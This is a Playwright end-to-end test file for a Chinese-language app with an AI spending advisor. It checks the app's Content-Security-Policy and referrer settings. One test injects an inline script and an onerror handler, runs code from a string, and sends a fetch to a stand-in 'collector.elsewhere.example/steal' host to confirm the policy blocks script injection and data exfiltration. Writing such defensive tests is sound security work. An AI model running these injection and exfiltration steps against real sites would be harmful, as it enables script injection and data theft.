import { createHash } from 'node:crypto';
import { expect, test, type Page } from '@playwright/test';
import { serveAvatars } from './fixtures/avatarRoute';
import { startFakeGemini } from './fixtures/fakeGemini';
import { browserToday, seedFinishedOnboarding } from './fixtures/seed';
import { untilStill } from './fixtures/still';

const OWN_KEY = 'e2e-own-key-policy-161803';
/**
 * A host that the policy's img-src doesn't list.
 */
const ELSEWHERE = 'https://pictures.elsewhere.example';

/** Every policy violation the page reports, from its first script on. */
async function recordViolations(page: Page) {
  // An init script runs before the page's own scripts, so violations during startup are caught
  // too. Since the list lives on window, the returned function has to fetch it from the page on
  // each call.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    // Stored as directive, space, address; the tests take the part before the space or match the
    // start of the line.
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

/** Requests to a host, answered with a small picture so that a fetch would succeed. */
async function countRequests(page: Page, pattern: string) {
  // The returned array keeps filling while the test runs, so it can be checked at any later point.
  const seen: { url: string; referer?: string }[] = [];
  await page.route(pattern, (route) => {
    seen.push({ url: route.request().url(), referer: route.request().headers()['referer'] });
    return route.fulfill({ contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg"/>' });
  });
  return seen;
}

test('the built page carries its policy: scripts only from the app, its own inline one by hash, no plugins, no base', async ({
  page,
}) => {
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = Object.fromEntries(
    (policy ?? '').split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
  // The page's one script of its own inline (the first run's early request for its first step), by its hash.
  const inline = await page.locator('script:not([src])').allTextContents();
  expect(inline).toHaveLength(1);
  const hash = createHash('sha256').update(inline[0]).digest('base64');
  expect(directives).toMatchObject({
    'script-src': ["'self'", `'sha256-${hash}'`],
    'object-src': ["'none'"],
    'base-uri': ["'none'"],
    'img-src': ["'self'", 'data:', 'blob:', 'https://api.dicebear.com'],
    'font-src': ["'self'", 'data:'],
    'style-src': ["'self'"],
  });
  expect(directives['connect-src']).toEqual(
    expect.arrayContaining(['https://generativelanguage.googleapis.com', 'https:', 'http://127.0.0.1:*']),
  );
  expect(await page.locator('meta[name="referrer"]').getAttribute('content')).toBe('no-referrer');
});

test('an injected inline script, an inline handler, code from a string and a plain-http connection elsewhere are refused', async ({
  page,
}) => {
  const violations = await recordViolations(page);
  const plainHttp = await countRequests(page, 'http://collector.elsewhere.example/**');
  await page.goto('/');
  await expect(page.getByRole('button', { name: '下一步' })).toBeVisible();

  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    const div = document.createElement('div');
    div.innerHTML = '<img src="x" onerror="window.handler = true">';
    // Listened for after the inline handler, so it hears the error once that handler would have run.
    const failed = new Promise((resolve) => div.querySelector('img')!.addEventListener('error', resolve));
    document.body.append(div);
    // A string handed to a timer is compiled by the page itself, where the policy applies.
    (setTimeout as (code: string, ms: number) => number)('window.evaluated = true', 0);
    const sent = await fetch('http://collector.elsewhere.example/steal').then(
      () => true,
      () => false,
    );
    await failed;
    // Timers of the same delay run in the order they were set: the string's first.
    await new Promise((resolve) => setTimeout(resolve, 0));
    const w = window as unknown as { injected?: boolean; handler?: boolean; evaluated?: boolean };
    return {
      inline: w.injected ?? false,
      handler: w.handler ?? false,
      evaluated: w.evaluated ?? false,
      sent,
    };
  });

  expect(ran).toEqual({ inline: false, handler: false, evaluated: false, sent: false });
  expect(plainHttp).toHaveLength(0);
  const directives = (await violations()).map((line) => line.split(' ')[0]);
  expect(directives).toEqual(
    expect.arrayContaining(['script-src-elem', 'script-src-attr', 'script-src', 'connect-src']),
  );
});

test('the app works under its policy: avatars from the service only, the model at loopback, no violation', async ({
  page,
}) => {
  const violations = await recordViolations(page);
  await serveAvatars(page);
  const avatarReferers: (string | undefined)[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith('https://api.dicebear.com/'))
      avatarReferers.push(request.headers()['referer']);
  });
  const elsewhere = await countRequests(page, `${ELSEWHERE}/**`);
  const fake = await startFakeGemini({
    reply: {
      text: JSON.stringify({
        summary: '策略之下照样毒舌',
        audit: '审计',
        roastItems: [{ title: '刷短视频', cost: '¥57.7', comment: '点评' }],
        advice: ['少刷'],
      }),
    },
  });
  try {
    const today = browserToday();
    // The dashboard draws the service's picture; an imported one from elsewhere is what the profile holds later.
    await seedFinishedOnboarding(page, today, {
      // An imported address with an option of its own: fetched, unlike the plain seed the page draws itself.
      settings: {
        customApiKey: OWN_KEY,
        customBaseUrl: fake.url,
        avatarUrl: 'https://api.dicebear.com/9.x/notionists/svg?seed=a&radius=50',
      },
      transactions: [
        {
          id: 'p1',
          type: 'CONSUMPTION',
          title: '刷短视频',
          amount: -57.7,
          durationSeconds: 3600,
          timestamp: Date.now() - 3_600_000,
        },
      ],
    });
    await page.goto('/');
    await expect(page.getByText('你好, 小林')).toBeVisible();
    await expect.poll(() => avatarReferers.length).toBeGreaterThan(0);
    expect(avatarReferers.every((referer) => referer === undefined)).toBe(true);

    await page.getByRole('button', { name: 'AI 顾问' }).click();
    const coach = page.getByRole('dialog', { name: 'AI 毒舌顾问' });
    await expect(coach.getByRole('heading', { name: '策略之下照样毒舌' })).toBeVisible({ timeout: 10_000 });
    expect(fake.requests).toHaveLength(1);
    expect(fake.requests[0].headers['x-goog-api-key']).toBe(OWN_KEY);
    await coach.getByRole('button', { name: '关闭' }).click();
    await expect(coach).toHaveCount(0);
    expect(await violations()).toEqual([]);

    // A picture address on another host (as a backup file may bring) is never fetched.
    await page.evaluate(
      ({ url }) => {
        const settings = JSON.parse(localStorage.getItem('horlume_settings_v1') ?? '{}');
        localStorage.setItem('horlume_settings_v1', JSON.stringify({ ...settings, avatarUrl: url }));
      },
      { url: `${ELSEWHERE}/me.png` },
    );
    await page.reload();
    await expect(page.getByText('你好, 小林')).toBeVisible();
    await page.getByRole('button', { name: '个人资料' }).click();
    const profile = page.getByRole('dialog', { name: '个人资料' });
    await expect(profile).toBeVisible();
    // Shown as no picture rather than a broken one.
    await expect(profile.getByRole('img', { name: '头像' })).toHaveCount(0);
    await untilStill(page);
    await page.screenshot({ path: 'e2e/screenshots/policy-foreign-avatar.png' });
    expect(elsewhere).toHaveLength(0);
    expect((await violations()).filter((line) => line.startsWith('img-src'))).not.toEqual([]);
  } finally {
    await fake.close();
  }
});
